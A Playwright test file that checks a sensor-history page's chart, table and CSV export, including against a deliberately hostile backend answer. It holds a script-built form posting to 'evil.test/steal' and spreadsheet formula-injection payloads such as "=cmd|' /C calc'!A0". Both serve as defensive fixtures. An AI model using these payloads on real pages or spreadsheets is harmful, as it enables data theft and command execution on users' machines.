/*
 * Opens the sensor history of the first demo asset and checks what its chart, table and CSV export
 * make of the backend's series. The chart is a canvas without elements to query, so a drawn line
 * is recognised by counting pixels near its sensor's colour. Names, colours and formulas are
 * imported from the backend's route module, which keeps the expectations in step with the data
 * served. The first test uses the ordinary answer; the group after it switches the graphs path to
 * a hostile one.
 */
import { readFile } from 'node:fs/promises';
import type { Page } from '@playwright/test';
import { CSV_FORMULAS, GRAPH_SENSORS, GRAPHS_PATH } from '../tools/backend/routes/asset_history';
import {
  chartPixelsNear,
  esText,
  expect,
  FIRST_ASSET,
  openSensorHistory,
  pushNamed,
  test,
  topPage,
  openSignedIn,
} from './helpers';

const first = FIRST_ASSET;

/**
 * Waits for the heading with the asset's name, so callers know that they are on this asset's
 * history before they touch the chart or the tabs.
 */
async function openHistory(page: Page) {
  const screen = await openSensorHistory(page);
  await expect(screen.getByRole('heading', { level: 1 })).toHaveText(`${esText('sensors')} ${first.name}`);
  return screen;
}

test.beforeEach(async ({ page }) => {
  // This outer hook runs before the hook of the group below, so the hostile answer set there is
  // not wiped by the reset.
  await page.request.post('/__test/reset');
  // Downloads, never the share sheet, so the exported file can be read.
  await page.addInitScript(() => Object.defineProperty(Navigator.prototype, 'share', { value: undefined }));
});

test('a sensor ticked on the asset page’s history draws and tabulates that sensor', async ({ page }) => {
  await openSignedIn(page);
  await pushNamed(page, '/DetailPage', { id: String(first.id), source: '1' });
  const panel = topPage(page).getByTestId('asset-detail-panel');
  await panel.getByRole('tab', { name: esText('sensors') }).click({ timeout: 15_000 });
  const rows = panel.getByTestId('item-detail-sensor');
  await expect(rows.nth(0)).toContainText('Velocidad');
  await rows.nth(0).click();
  const screen = topPage(page);
  await expect(screen.getByTestId('chart-view').locator('canvas')).toBeVisible();

  // The sensor is taken by position but ticked by its label further down; the name check makes a
  // reordered list fail here and not as a missing colour.
  const temperature = GRAPH_SENSORS[1]!;
  expect(temperature.name).toBe('Temperatura motor');
  const ignition = GRAPH_SENSORS[2]!;
  // More than 50 pixels near a colour count as a drawn line and fewer than 10 as none. The gap
  // leaves room for stray pixels of a similar shade.
  await expect.poll(() => chartPixelsNear(page, GRAPH_SENSORS[0]!.color)).toBeGreaterThan(50);
  await screen.getByRole('button', { name: esText('add') }).click();
  await page.getByTestId('sensor-sheet').getByRole('checkbox', { name: 'Temperatura motor' }).check();
  await page.getByTestId('sheet-scrim').click();
  await expect.poll(() => chartPixelsNear(page, temperature.color)).toBeGreaterThan(50);
  // Read once, after the temperature line has appeared, so the chart has already been redrawn with
  // the new choice.
  expect(await chartPixelsNear(page, ignition.color)).toBeLessThan(10);
  await screen.getByRole('tab', { name: esText('detail') }).click();
  // A list of texts fixes the number and order of the columns too: the date, speed and
  // temperature, with no column for the ignition sensor that was not ticked.
  await expect(screen.getByRole('columnheader')).toHaveText([
    `${esText('date')} / ${esText('sensors')}`,
    'Velocidad [km/h]',
    'Temperatura motor [°C]',
  ]);
});

test.describe('a hostile sensor history', () => {
  test.beforeEach(async ({ page }) => {
    expect((await page.request.post('/__test/hostile', { data: { path: GRAPHS_PATH } })).ok()).toBe(true);
  });

  test('draws its chart, and its tooltip puts no form over it; forms post nowhere else', async ({ page }) => {
    const errors: string[] = [];
    page.on('pageerror', (e) => errors.push(String(e)));
    // Installed before the app loads, so that violations during start-up are recorded as well. The
    // list hangs on the global object because the test reads it from a later evaluate call.
    await page.addInitScript(() => {
      const seen: string[] = [];
      (globalThis as { __cspViolations?: string[] }).__cspViolations = seen;
      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.violatedDirective));
    });
    await openSignedIn(page);
    const screen = await openHistory(page);
    // The y axis that came as a function stands in as a value axis: the speed line is drawn.
    await expect.poll(() => chartPixelsNear(page, GRAPH_SENSORS[0]!.color)).toBeGreaterThan(50);

    const chart = (await screen.getByTestId('chart-view').boundingBox())!;
    await page.mouse.move(chart.x + chart.width * 0.5, chart.y + chart.height * 0.5);
    // Slides the pointer from 50% to 60% of the width in five steps: on a chart 1000 pixels wide,
    // from 500 to 600 in moves of 20.
    await page.mouse.move(chart.x + chart.width * 0.6, chart.y + chart.height * 0.5, { steps: 5 });
    // The tooltip shows the values as text.
    const tooltip = screen.getByTestId('chart-view').locator('div').filter({ hasText: 'Velocidad' }).last();
    await expect(tooltip).toBeVisible();
    // Looked for while the tooltip is open, which is when markup in a series' text would enter the
    // page.
    await expect(page.locator('form')).toHaveCount(0);
    await expect(page.locator('input[type="password"]')).toHaveCount(0);
    await expect(page.getByText('Sesión caducada')).toHaveCount(0);
    // The tooltip may cover less than half of the chart: on one of 800 by 400 pixels, less than
    // 160,000 square pixels.
    const box = (await tooltip.boundingBox())!;
    expect(box.width * box.height).toBeLessThan(chart.width * chart.height * 0.5);
    // Once the pointer leaves, the tooltip goes: it is not pinned.
    await page.mouse.move(5, 5);
    await expect(tooltip).toBeHidden();

    // A form slipped into the page cannot send what is typed into it elsewhere.
    const url = page.url();
    // A call of submit() fires no submit event, so no handler in the page can stop it. What has to
    // block it is the content security policy's form-action rule, whose violation is polled for
    // below.
    await page.evaluate(() => {
      const form = document.createElement('form');
      form.action = 'http://evil.test/steal';
      form.method = 'post';
      document.body.append(form);
      form.submit();
    });
    await expect
      .poll(() => page.evaluate(() => (globalThis as { __cspViolations?: string[] }).__cspViolations))
      .toContain('form-action');
    expect(page.url()).toBe(url);
    expect(errors).toEqual([]);
  });

  test('exports its formulas as texts a spreadsheet does not run', async ({ page }) => {
    await openSignedIn(page);
    const screen = await openHistory(page);
    await screen.getByRole('tab', { name: esText('detail') }).click();
    // Started before the click and awaited after it, so a download that begins at once is not
    // missed.
    const download = page.waitForEvent('download');
    await screen.getByRole('button', { name: esText('exportCsv') }).click();
    const lines = (await readFile((await (await download).path())!, 'utf8')).split('\n');
    // The series the chart does not draw is still one of the answer's series.
    expect(lines[0]).toBe(`-,${GRAPH_SENSORS.map((s) => s.name).join(',')},Reparto`);
    // The header's first cell is "-", so sensor number i of the list stands in column i + 1 and
    // the last sensor in the column equal to the list's length.
    const last = GRAPH_SENSORS.length;
    const written = lines.slice(1, 1 + CSV_FORMULAS.length).map((line) => line.split(',')[last]);
    // An apostrophe goes before texts that start with =, @, +, - or a tab. The minus sign alone
    // does not decide it: -2+3 gets one, while the plain number -12.5 stays a number.
    expect(written).toEqual([
      "'=cmd|' /C calc'!A0",
      "'@SUM(1+1)*cmd|' /C calc'!A0",
      "'+1+1",
      "'-2+3",
      "'\t=1+1",
      '-12.5',
    ]);
  });
});
